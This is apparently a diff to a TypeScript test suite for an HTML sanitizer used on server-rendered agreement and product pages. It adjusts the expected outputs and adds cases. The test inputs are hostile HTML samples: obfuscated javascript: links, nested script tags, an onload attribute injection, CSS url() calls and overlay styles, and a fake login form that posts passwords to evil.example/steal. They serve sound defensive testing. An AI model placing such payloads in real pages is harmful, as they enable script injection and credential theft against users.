@@ -179,7 +179,7 @@ describe('server HTML pages', () => {
     const app = await h.server()
     app.db.prepare("UPDATE agreements SET html = ? WHERE key = 'fuwuxieyi'").run(HOSTILE)
     const res = await app.inject({ method: 'GET', url: '/Wap/Single/fuwuxieyi' })
-    expect(res.body).toBe('<h2>条款</h2><img><a>a</a><a>b</a><p style="color:red">留下</p>')
+    expect(res.body).toBe('<h2>条款</h2><img /><a>a</a><a>b</a><p style="color:red">留下</p>')
     expect(res.headers['content-security-policy']).toMatch(/default-src 'none'/)
     expect(res.headers['content-security-policy']).not.toMatch(/script-src/)
   })
@@ -190,7 +190,7 @@ describe('server HTML pages', () => {
     const gid = app.db.prepare('SELECT gid FROM draw_periods WHERE sid = ? LIMIT 1').pluck().get(sid) as number
     app.db.prepare('UPDATE draw_series SET content = ?, title = ? WHERE sid = ?').run(HOSTILE, '</title><script>x()</script>', sid)
     const res = await app.inject({ method: 'GET', url: `/Wap/goods/tuwen?gid=${gid}` })
-    expect(res.body).toContain('<body><h2>条款</h2><img><a>a</a>')
+    expect(res.body).toContain('<body><h2>条款</h2><img /><a>a</a>')
     expect(res.body).not.toMatch(/<script|onerror|javascript:|evil\.example/)
     expect(res.body).toContain('<title>&#60;/title&#62;&#60;script&#62;x()&#60;/script&#62;</title>')
     expect(res.headers['content-security-policy']).toMatch(/default-src 'none'/)
@@ -202,17 +202,31 @@ describe('server HTML pages', () => {
     ['<a href="java\tscript:x()">t</a>', '<a>t</a>'],
     ['<a href="/\\evil.example">t</a>', '<a>t</a>'],
     ['<a href="java&Tab;script:x()">t</a>', '<a>t</a>'],
-    ['<a href="https://lumora.example/a?b=1&amp;c=2">t</a>', '<a href="https://lumora.example/a?b=1&#38;c=2">t</a>'],
+    ['<a href="https://lumora.example/a?b=1&amp;c=2">t</a>', '<a href="https://lumora.example/a?b=1&amp;c=2">t</a>'],
     ['<a href=/help>t</a>', '<a href="/help">t</a>'],
-    ['<img src="data:image/svg+xml;base64,PHN2Zz4=">', '<img>'],
+    ['<img src="data:image/svg+xml;base64,PHN2Zz4=">', '<img />'],
     ['<scr<script>ipt>x()</script>', 'ipt&gt;x()'],
     ['<p style="background:url(https://evil.example)">t</p>', '<p>t</p>'],
     ['<svg><script>x()</script></svg>后', '后'],
     ['<iframe src="https://evil.example"></iframe>', ''],
     ['<!-- <script>x()</script> -->t', 't'],
     ['a < b', 'a &lt; b'],
-    ['<p title="a&quot; onload=&quot;x()">t</p>', '<p title="a&#34; onload=&#34;x()">t</p>'],
-    ['<style>body{}</style><b>x', '<b>x'],
+    ['<p title="a&quot; onload=&quot;x()">t</p>', '<p title="a&quot; onload=&quot;x()">t</p>'],
+    ['<style>body{}</style><b>x', '<b>x</b>'],
+    ['<p style="background:url(/files/a.png)">t</p>', '<p>t</p>'],
+    ['<p style="background-image:url(a.png)">t</p>', '<p>t</p>'],
+    ['<p style="background:URL (a.png);color:red">t</p>', '<p>t</p>'],
+    ['<p style="color:red;background:u\\72l(a.png)">t</p>', '<p>t</p>'],
+    ['<p style="background:image-set(a.png 1x)">t</p>', '<p>t</p>'],
+    ['<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999">盖住</div>', '<div style="width:100%;height:100%">盖住</div>'],
+    ['<div style="position:absolute;inset:0">t</div>', '<div>t</div>'],
+    ['<div style="position:sticky;top:0">t</div>', '<div>t</div>'],
+    ['<div style="transform:translate(0,-500px);color:red">t</div>', '<div style="color:red">t</div>'],
+    ['<p style="margin:-900px 0 0 0;margin-top:-50%;margin-left:auto">t</p>', '<p style="margin-left:auto">t</p>'],
+    ['<form action="https://evil.example/steal" method="post">账号<input name="pw" type="password"><button formaction="https://evil.example">登录</button></form>', '账号'],
+    ['<select name="s"><option>甲</option></select><textarea>乙</textarea>丙', '丙'],
+    ['<label>名<input type="checkbox" checked></label><fieldset><legend>组</legend></fieldset>', '名组'],
+    ['<input type="image" src="https://evil.example/p.png" formaction="https://evil.example">', ''],
   ])('should rebuild %s as %s', (input, output) => {
     expect(sanitizeServerHtml(input)).toBe(output)
   })
